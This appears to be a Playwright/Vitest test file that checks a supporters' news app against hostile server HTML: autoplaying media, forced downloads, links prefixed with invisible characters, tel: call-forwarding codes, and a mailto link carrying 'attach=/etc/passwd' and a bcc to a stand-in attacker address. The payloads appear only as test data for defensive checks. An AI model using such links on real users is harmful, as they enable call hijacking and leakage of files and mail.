// What server HTML does in the page by itself: nothing. Its media never start on their own and
// stop when their screen is left; a link neither saves a file nor leads anywhere but to the
// address the safe-address function judged.
import { describe, expect, it } from 'vitest'
import type { BrowserContext, Page } from 'playwright-core'
import { openApp, openedExternally } from './lib'
import { CURRENT, settle } from './sweep'

const ARTICLE = 77
const article = (page: Page) => page.locator(`${CURRENT}[data-state="app.news"]`)

/** A short tone as a WAV file: something a media element can play. */
function tone(seconds = 3): Buffer {
  const rate = 8000
  const samples = rate * seconds
  const wav = Buffer.alloc(44 + samples)
  wav.write('RIFF', 0)
  wav.writeUInt32LE(36 + samples, 4)
  wav.write('WAVEfmt ', 8)
  wav.writeUInt32LE(16, 16)
  wav.writeUInt16LE(1, 20)
  wav.writeUInt16LE(1, 22)
  wav.writeUInt32LE(rate, 24)
  wav.writeUInt32LE(rate, 28)
  wav.writeUInt16LE(1, 32)
  wav.writeUInt16LE(8, 34)
  wav.write('data', 36)
  wav.writeUInt32LE(samples, 40)
  for (let i = 0; i < samples; i++) wav[44 + i] = 128 + Math.round(60 * Math.sin((2 * Math.PI * 440 * i) / rate))
  return wav
}

async function serveArticle(context: BrowserContext, content: string) {
  await context.route(`**/api/news/${ARTICLE}`, (route) =>
    route.fulfill({ json: { news_general_id: ARTICLE, title: 'Статья', created: '2024-05-01 12:00:00', photo: '', content } }),
  )
  await context.route('https://media.test/**', (route) => route.fulfill({ contentType: 'audio/wav', body: tone() }))
}

/** Opens the article from the feed after a tap on the page, as a supporter taps into an article. */
async function tapIntoArticle(page: Page) {
  await page.getByRole('heading', { level: 1 }).click()
  await page.evaluate((id) => (location.hash = `#/app/news//${id}`), ARTICLE)
  await article(page).getByRole('heading', { name: 'Статья' }).waitFor()
  await article(page).locator('.server-html p').first().waitFor()
}

/** Whether each audio and video element of the shown article is paused. */
const pausedMedia = (page: Page) =>
  article(page)
    .locator('audio, video')
    .evaluateAll((els) => els.map((m) => (m as HTMLMediaElement).paused))

describe('media in server HTML', () => {
  it('never plays by itself, muted or not, after a tap into the article', async () => {
    const { page, context } = await openApp('#/app/feed')
    await serveArticle(
      context,
      '<p>Гимн клуба</p><audio src="https://media.test/anthem.wav" autoplay loop controls></audio>' +
        '<video src="https://media.test/goal.wav" autoplay muted loop controls></video>',
    )
    await tapIntoArticle(page)
    await page.waitForTimeout(1500)
    expect(await pausedMedia(page)).toEqual([true, true])
  })

  it('stops when its screen is left for another, and the kept screen comes back with it paused', async () => {
    const { page, context } = await openApp('#/app/feed')
    await serveArticle(context, '<p>Гимн клуба</p><audio src="https://media.test/anthem.wav" loop controls></audio>')
    await tapIntoArticle(page)
    // The supporter starts it.
    await article(page)
      .locator('audio')
      .evaluate((a) => (a as HTMLAudioElement).play())
    await expect.poll(() => pausedMedia(page)).toEqual([false])
    await page.evaluate(() => (location.hash = '#/app/club'))
    await page.locator(`${CURRENT}[data-state="app.club"]`).waitFor()
    // The article is kept, hidden, with its player in it.
    const kept = await page.evaluate(() => [...document.querySelectorAll('audio')].map((a) => a.paused))
    expect(kept).toEqual([true])
    await page.evaluate(() => history.back())
    await article(page).getByRole('heading', { name: 'Статья' }).waitFor()
    expect(await pausedMedia(page)).toEqual([true])
  })
})

describe('links in server HTML', () => {
  it('saves no file: a link with "download" only follows its address', async () => {
    const { page, context } = await openApp('#/app/feed')
    await serveArticle(context, '<p>Новая версия: <a href="#/app/club" download="tolvar-update.apk">скачать</a></p>')
    const downloads: string[] = []
    page.on('download', (d) => downloads.push(d.suggestedFilename()))
    await tapIntoArticle(page)
    await article(page).getByRole('link', { name: 'скачать' }).click()
    await page.locator(`${CURRENT}[data-state="app.club"]`).waitFor()
    await settle(page, 500)
    expect(downloads).toEqual([])
  })

  it.each([
    ['a zero-width space', '\u200b'],
    ['a word joiner', '\u2060'],
    ['a next-line character', '\u0085'],
    ['a byte-order mark and a no-break space', '\ufeff\u00a0'],
  ])('behind %s opens the address itself in the browser, never a page of the app', async (_, prefix) => {
    const { page, context } = await openApp('#/app/feed')
    await serveArticle(context, `<p>Подробности <a href="${prefix}https://example.org/x">на сайте</a></p>`)
    await tapIntoArticle(page)
    const before = page.url()
    await article(page).getByRole('link', { name: 'на сайте' }).click()
    await settle(page, 300)
    expect(await openedExternally(page)).toEqual(['https://example.org/x'])
    expect(page.url()).toBe(before)
  })

  it.each([
    ['a call forwarding code', 'tel:*21*+375291234567%23'],
    ['a service code', 'tel:*#06#'],
  ])('hands %s to no one', async (_, href) => {
    const { page, context } = await openApp('#/app/feed')
    await serveArticle(context, `<p>Звоните: <a href="${href}">номер</a></p>`)
    await tapIntoArticle(page)
    await article(page).getByText('номер').click()
    await settle(page, 300)
    expect(await openedExternally(page)).toEqual([])
  })

  it('hands a mail address on with its subject and body only', async () => {
    const { page, context } = await openApp('#/app/feed')
    await serveArticle(
      context,
      '<p>Пишите: <a href="mailto:club@tolvar.by?attach=/etc/passwd&amp;bcc=spy@evil.test&amp;subject=Hi&amp;body=Text">почта</a></p>',
    )
    await tapIntoArticle(page)
    await article(page).getByRole('link', { name: 'почта' }).click()
    await settle(page, 300)
    expect(await openedExternally(page)).toEqual(['mailto:club@tolvar.by?subject=Hi&body=Text'])
  })
})
